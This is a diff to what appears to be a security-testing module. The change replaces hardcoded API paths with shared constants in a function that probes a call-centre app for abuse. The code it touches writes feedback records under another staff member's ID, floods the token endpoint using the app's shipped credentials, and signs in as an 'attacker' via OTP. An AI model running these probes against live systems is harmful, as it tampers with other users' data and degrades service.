@@ -5,6 +5,7 @@
  */
 import { performance } from 'node:perf_hooks';
 
+import { API_PATHS, API_ROOT, type FeedbackBody, STATUS, USER_TYPE } from '../../contract';
 import { readServerSettings } from '../../server/settings';
 import type { Finding } from './finding';
 
@@ -70,7 +71,7 @@ export async function tryAccessAbuse(
     return { status: response.status, json };
   };
   const appToken = async (): Promise<string> => {
-    const reply = await post('Oauth2/PasswordCredentials/getAccessToken', passwordGrant);
+    const reply = await post(API_PATHS.token, passwordGrant);
     if (typeof reply.json.access_token !== 'string') {
       throw new Error(`The token endpoint gave no token: HTTP ${reply.status}`);
     }
@@ -81,24 +82,24 @@ export async function tryAccessAbuse(
     reply.json.success !== 1 && !(Array.isArray(reply.json.data) && reply.json.data.length > 0);
   const listOf = (staffId: string, token: string, contactId = '') =>
     post(
-      'Calling_api/getContactList',
+      API_PATHS.contactList,
       { staff_id: staffId, contact_id: contactId, flag: '', count: '0' },
       token,
     );
   const feedbackAs = (staffId: string, contactId: string, token: string) =>
     post(
-      'Calling_api/updateFeedback',
+      API_PATHS.updateFeedback,
       {
         staff_id: staffId,
         contact_id: contactId,
-        status: 'Not Interested',
+        status: STATUS.notInterested,
         remark: 'written by someone else',
         reconnect_date_time: '',
         booking_date: '',
         booking_time: '',
         gender: '',
         flag: '',
-      },
+      } satisfies FeedbackBody,
       token,
     );
   const statuses = (replies: Answer[]) => [...new Set(replies.map((reply) => reply.status))];
@@ -160,12 +161,11 @@ export async function tryAccessAbuse(
   }
 
   // The flood: tokens from the shipped credentials, as fast as the server hands them out.
-  const timeToken = () =>
-    timed(TIMED_REQUESTS, () => post('Oauth2/PasswordCredentials/getAccessToken', passwordGrant));
+  const timeToken = () => timed(TIMED_REQUESTS, () => post(API_PATHS.token, passwordGrant));
   const dataToken = typeof bound === 'string' ? bound : unbound;
   const timeData = () =>
     timed(TIMED_REQUESTS, () =>
-      post('Calling_api/dashboardCount', { staff_id: ATTACKER.staffId }, dataToken),
+      post(API_PATHS.dashboardCount, { staff_id: ATTACKER.staffId }, dataToken),
     );
   const before = { token: await timeToken(), data: await timeData() };
   const floodStart = performance.now();
@@ -176,9 +176,7 @@ export async function tryAccessAbuse(
     Array.from({ length: FLOOD_CONCURRENCY }, async () => {
       while (asked < FLOOD_TOKENS) {
         asked++;
-        const reply = await post('Oauth2/PasswordCredentials/getAccessToken', passwordGrant).catch(
-          () => undefined,
-        );
+        const reply = await post(API_PATHS.token, passwordGrant).catch(() => undefined);
         if (reply?.status === 200) issued++;
         else failed++;
       }
@@ -211,17 +209,13 @@ async function signInAs(
 ): Promise<string | { why: string }> {
   if (!codeSentTo) return { why: 'no way to read the sign-in codes was given' };
   const token = await appToken();
-  const login = await post(
-    'Operator_api/loginOperator',
-    { mobile: ATTACKER.mobile, type: 'telecaller' },
-    token,
-  );
+  const login = await post(API_PATHS.login, { mobile: ATTACKER.mobile, type: USER_TYPE }, token);
   if (login.json.success !== 1)
     return { why: `no code for ${ATTACKER.mobile}: ${String(login.json.message)}` };
   const otp = await codeSentTo(ATTACKER.mobile);
   const verified = await post(
-    'Operator_api/verifyOtp',
-    { otp, staff_id: ATTACKER.staffId, type: 'telecaller' },
+    API_PATHS.verifyOtp,
+    { otp, staff_id: ATTACKER.staffId, type: USER_TYPE },
     token,
   );
   if (verified.json.success !== 1)
@@ -243,6 +237,6 @@ async function timed(count: number, request: () => Promise<unknown>): Promise<nu
 
 function apiBaseOf(baseUrl: string): string {
   const url = new URL(baseUrl);
-  if (url.pathname.endsWith('/app_api/index.php/')) return url.href;
-  return new URL('/app_api/index.php/', url).href;
+  if (url.pathname.endsWith(API_ROOT)) return url.href;
+  return new URL(API_ROOT, url).href;
 }
